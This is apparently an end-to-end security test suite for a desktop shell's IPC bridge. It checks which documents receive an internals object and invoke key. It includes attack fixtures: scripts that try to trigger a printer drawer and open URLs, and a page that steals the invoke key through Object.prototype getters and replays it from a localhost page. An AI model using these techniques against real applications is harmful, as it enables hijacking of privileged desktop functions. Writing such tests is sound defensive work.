"""Which documents hold the window shell's internals object, and with it the launch key.

Only the top document of an application window whose URL and origin are the product site over
https on the default port (or the program's own page, pennon://localhost) gets the object. Every
other top document does not, however the window reached it (outside, http, another port, a
loopback server under a "*.localhost" name, a server redirect, a script navigation, a sandboxed
page, an outside page's pushState or document.open), and neither does any frame. Pages on
loopback servers named "pennon.localhost" or "dprint.localhost" are ordinary remote pages:
whatever they try, nothing reaches the printer or the desktop.
"""

import html
import json
import re
import time
import urllib.parse

import pennon_e2e as e2e
from test_loading_page import ASSET_ROOT, HOSTS_FILE, NoContentSite

WWW = e2e.site.url("/")[:-1]
DRAWER_QUEUE = "drawer-queue"

# What a document sees of the shell: the internals object and any window property of its name.
PROBE_JS = """
const probe = { page: "probe", url: location.href, origin: self.origin, top: window === top,
  internals: typeof window.__PENNON_INTERNALS__,
  names: Object.getOwnPropertyNames(window).filter((name) => name.startsWith("__PENNON")) };
"""
PROBE = f"<script>{PROBE_JS} e2e.report(probe);</script>"
# The same for a document that cannot use a relative /report (a blob: or srcdoc document).
PROBE_ABSOLUTE = ("<script>" + PROBE_JS +
                  f"fetch({json.dumps(WWW + '/report')}, {{ method: 'POST', mode: 'no-cors', "
                  "body: JSON.stringify(probe) });</script>")


def js(value):
    return json.dumps(value).replace("</", "<\\/")


def probe_url(name, host=None, scheme="https", port=None):
    return e2e.site.url(f"/reach/probe.html?case={name}", host, scheme, port)


def redirect(target, host=None):
    """A URL of the test site (on host) that redirects to target."""
    return e2e.site.url("/redirect?to=" + urllib.parse.quote(target, safe=""), host)


def is_probe_of(body, case):
    """Whether a report is the probe of this case (named in its URL or in its own field)."""
    if not isinstance(body, dict) or body.get("page") != "probe":
        return False
    return re.search(f"case={re.escape(case)}(&|$)", body.get("case") or body.get("url", "")) is not None


class ReachTestCase(e2e.ShellTestCase):
    def setUp(self):
        e2e.site.page("/reach/probe.html", PROBE)

    def probe_from(self, start_url, case, env=None):
        """Starts the shell on start_url and returns the first probe report whose URL names the
        case."""
        mark = e2e.site.reports.mark()
        self.start_shell(env={"PENNON_URL": start_url, **(env or {})})
        return e2e.site.wait_for_report(lambda body: is_probe_of(body, case), since=mark)["body"]


class TopDocuments(ReachTestCase):
    def test_only_product_top_documents_get_the_internals_object(self):
        loopback = e2e.site.loopback_url("/reach/probe.html?case=loopback")
        e2e.site.page("/reach/script-nav.html", "<script>location.href = %s;</script>"
                      % js(probe_url("script-nav", e2e.OUTSIDE_HOST)))
        e2e.site.page("/reach/sandboxed.html", PROBE)
        e2e.site.add_headers("/reach/sandboxed.html",
                             {"Content-Security-Policy": "sandbox allow-scripts"})
        # An outside page that tries to take a product URL or write a new document.
        e2e.site.page("/reach/push-state.html", """<script>
            let error = null;
            try { history.pushState(null, "", %s); } catch (e) { error = e.name; }
            %s probe.error = error; probe.case = "case=push-state"; e2e.report(probe);
            </script>""" % (js(WWW + "/reach/probe.html"), PROBE_JS))
        e2e.site.page("/reach/document-open.html", """<script>
            document.open();
            document.write('<script src="/e2e.js"><' + '/script><script>' + %s +
                           'probe.case = "case=document-open"; e2e.report(probe);<' + '/script>');
            document.close();
            </script>""" % js(PROBE_JS))

        # (case, start URL, the internals object's type, the document's URL)
        cases = [
            ("www", probe_url("www"), "object", None),
            ("bare", probe_url("bare", e2e.PRODUCT_HOSTS[1]), "object", None),
            ("back-redirect", redirect(probe_url("back-redirect"), e2e.OUTSIDE_HOST), "object",
             probe_url("back-redirect")),
            ("port", probe_url("port", port=8443), "undefined", None),
            ("http", probe_url("http", scheme="http"), "undefined", None),
            ("other", probe_url("other", e2e.OTHER_SUBDOMAIN_HOST), "undefined", None),
            ("outside", probe_url("outside", e2e.OUTSIDE_HOST), "undefined", None),
            ("loopback", loopback, "undefined", None),
            ("pennon-localhost", probe_url("pennon-localhost", "pennon.localhost", "http", 8080),
             "undefined", None),
            ("dprint-localhost", probe_url("dprint-localhost", "dprint.localhost", "http"),
             "undefined", None),
            ("start-redirect", redirect(probe_url("start-redirect", e2e.OUTSIDE_HOST)),
             "undefined", probe_url("start-redirect", e2e.OUTSIDE_HOST)),
            ("script-nav", e2e.site.url("/reach/script-nav.html"), "undefined",
             probe_url("script-nav", e2e.OUTSIDE_HOST)),
            ("sandboxed", e2e.site.url("/reach/sandboxed.html?case=sandboxed"), "undefined", None),
            ("push-state", e2e.site.url("/reach/push-state.html", e2e.OUTSIDE_HOST), "undefined",
             None),
            ("document-open", e2e.site.url("/reach/document-open.html", e2e.OUTSIDE_HOST),
             "undefined", None),
        ]
        for case, start, internals, url in cases:
            with self.subTest(case=case):
                try:
                    body = self.probe_from(start, case)
                finally:
                    self.doCleanups()  # one shell at a time: a second would hand over to it
                self.assertTrue(body["top"])
                self.assertEqual(body["internals"], internals, body)
                self.assertEqual(body["names"], ["__PENNON_INTERNALS__"] if internals == "object"
                                 else [], body)
                if url is not None:
                    self.assertEqual(body["url"], url)
                if case == "sandboxed":
                    self.assertEqual(body["origin"], "null")
                if case == "push-state":
                    self.assertEqual(body["error"], "SecurityError")

    def test_frames_of_a_product_page_never_get_it(self):
        frames = {
            "same-origin": f'<iframe src="{probe_url("same-origin")}"></iframe>',
            "outside": f'<iframe src="{probe_url("outside-frame", e2e.OUTSIDE_HOST)}"></iframe>',
            "srcdoc": '<iframe srcdoc="%s"></iframe>' % html.escape(
                PROBE_ABSOLUTE.replace("probe = {", "probe = { case: 'case=srcdoc',")),
        }
        e2e.site.page("/reach/frames.html", "".join(frames.values()) + PROBE)
        mark = e2e.site.reports.mark()
        self.start_shell(env={"PENNON_URL": e2e.site.url("/reach/frames.html")})

        for case in ("same-origin", "outside-frame", "srcdoc"):
            with self.subTest(frame=case):
                body = e2e.site.wait_for_report(lambda body: is_probe_of(body, case),
                                                since=mark)["body"]
                self.assertFalse(body["top"])
                self.assertEqual((body["internals"], body["names"]), ("undefined", []))
        top = e2e.site.wait_for_report(
            lambda body: isinstance(body, dict) and body.get("page") == "probe"
            and body.get("url") == e2e.site.url("/reach/frames.html"), since=mark)["body"]
        self.assertEqual(top["internals"], "object")

    def test_the_programs_own_page_gets_it(self):
        # The site's root answers without content, so the window stays on the loading page, where
        # the self-test hook's script can call a command only through the internals object.
        hosts = HOSTS_FILE.read_text()
        self.addCleanup(self.restore_hosts, hosts)
        www = f"www.{e2e.DOMAIN}"
        lines = [line.replace(f" {www}", "") for line in hosts.splitlines()] + [f"127.0.0.2 {www}"]
        self.write_hosts("\n".join(lines) + "\n")
        site = NoContentSite()
        self.addCleanup(site.close)
        shell = self.start_shell(env={
            "PENNON_URL": ASSET_ROOT, "PENNON_SELFTEST": "1",
            "PENNON_EVAL": "window.__PENNON_INTERNALS__.invoke('selftest', "
                           "{ msg: 'on ' + location.href + ': ' + typeof window.__PENNON_INTERNALS__ });"})
        shell.wait_for_stderr(r"^SELFTEST on pennon://localhost/: object$")

    @staticmethod
    def write_hosts(text):
        with open(HOSTS_FILE, "r+") as hosts:  # in place: /etc/hosts is bound to this file
            hosts.seek(0)
            hosts.truncate()
            hosts.write(text)

    def restore_hosts(self, text):
        self.write_hosts(text)


# Every way a page might reach the printer or the desktop; reports each outcome.
ATTACK_JS = """
async function attempt(name, action) {
  try { return [name, { ok: true, value: await action() }]; }
  catch (error) { return [name, { ok: false, error: String(error) }]; }
}
async function attack() {
  const invoke = (command, args) => window.__PENNON_INTERNALS__.invoke(command, args);
  const results = Object.fromEntries(await Promise.all([
    attempt("bridge drawer", () => window.Pennon.drawer(%(queue)s)),
    attempt("bridge printSilent", () => window.Pennon.printSilent("<p>stolen</p>", %(queue)s)),
    attempt("invoke drawer", () => invoke("drawer", { printer: %(queue)s })),
    attempt("invoke open_url", () => invoke("open_url", { url: "https://wa.me/15550001" })),
  ]));
  return { page: "attack", url: location.href, internals: typeof window.__PENNON_INTERNALS__,
           results };
}
""" % {"queue": js(DRAWER_QUEUE)}


class LoopbackLocalhostPages(ReachTestCase):
    def setUp(self):
        super().setUp()
        e2e.cups.add_queue(DRAWER_QUEUE)

    def tearDown(self):
        e2e.cups.remove_all()

    def test_localhost_named_loopback_pages_reach_neither_printer_nor_desktop(self):
        e2e.site.page("/reach/attack.html",
                      f"<script>{ATTACK_JS} attack().then((report) => e2e.report(report));</script>")
        # The product page's own getters try to catch the key as invoke builds its request; the
        # page then takes whatever they caught to a page on "dprint.localhost", which calls with it.
        e2e.site.page("/reach/steal.html", """<script>
            let stolen = "none";
            for (const name of ["signal", "cache", "mode", "credentials", "referrer", "window"]) {
              Object.defineProperty(Object.prototype, name, { configurable: true, get() {
                const headers = this.headers;
                if (headers && headers["Pennon-Invoke-Key"]) stolen = headers["Pennon-Invoke-Key"];
                return undefined;
              } });
            }
            window.__PENNON_INTERNALS__.invoke("plugin:app|version", {}).finally(() => {
              location.href = "http://dprint.localhost/reach/stolen-key.html#" + stolen;
            });
            </script>""")
        e2e.site.page("/reach/stolen-key.html", """<script>
            const key = decodeURIComponent(location.hash.slice(1));
            const call = (command, args) => fetch("pennon-ipc://localhost/" + command, {
              method: "POST", body: JSON.stringify(args),
              headers: { "Content-Type": "application/json", "Pennon-Invoke-Key": key } })
              .then((response) => response.text(), String);
            const settle = (promise) => Promise.race([promise,
              new Promise((done) => setTimeout(() => done("no answer"), 2000))]);
            (async () => e2e.report({ page: "stolen-key", url: location.href,
              stolen: key !== "none",
              drawer: await settle(call("drawer", { printer: %s })),
              openUrl: await settle(call("open_url", { url: "https://wa.me/15550002" })) }))();
            </script>""" % js(DRAWER_QUEUE))

        opened = e2e.opened.mark()
        for host, port in (("pennon.localhost", 8080), ("dprint.localhost", None)):
            with self.subTest(page=f"{host}:{port}"):
                mark = e2e.site.reports.mark()
                self.start_shell(env={"PENNON_URL": e2e.site.url("/reach/attack.html", host,
                                                                   "http", port)})
                try:
                    body = e2e.site.wait_for_report(
                        lambda body: isinstance(body, dict) and body.get("page") == "attack",
                        since=mark)["body"]
                finally:
                    self.doCleanups()  # one shell at a time: a second would hand over to it
                self.assertEqual(body["internals"], "undefined")
                for name, result in body["results"].items():
                    self.assertFalse(result["ok"], f"{name}: {result}")

        with self.subTest(page="a stolen key on dprint.localhost"):
            mark = e2e.site.reports.mark()
            self.start_shell(env={"PENNON_URL": e2e.site.url("/reach/steal.html")})
            body = e2e.site.wait_for_report(
                lambda body: isinstance(body, dict) and body.get("page") == "stolen-key",
                since=mark)["body"]
            self.assertFalse(body["stolen"])
            self.assertEqual((body["drawer"], body["openUrl"]), ("no answer", "no answer"))

        time.sleep(1)  # room for a job or a handler call that should not come
        self.assertEqual(e2e.cups.jobs(DRAWER_QUEUE), [])
        self.assertEqual(e2e.cups.pending_jobs(), [])
        self.assertEqual(e2e.opened.since(opened), [])
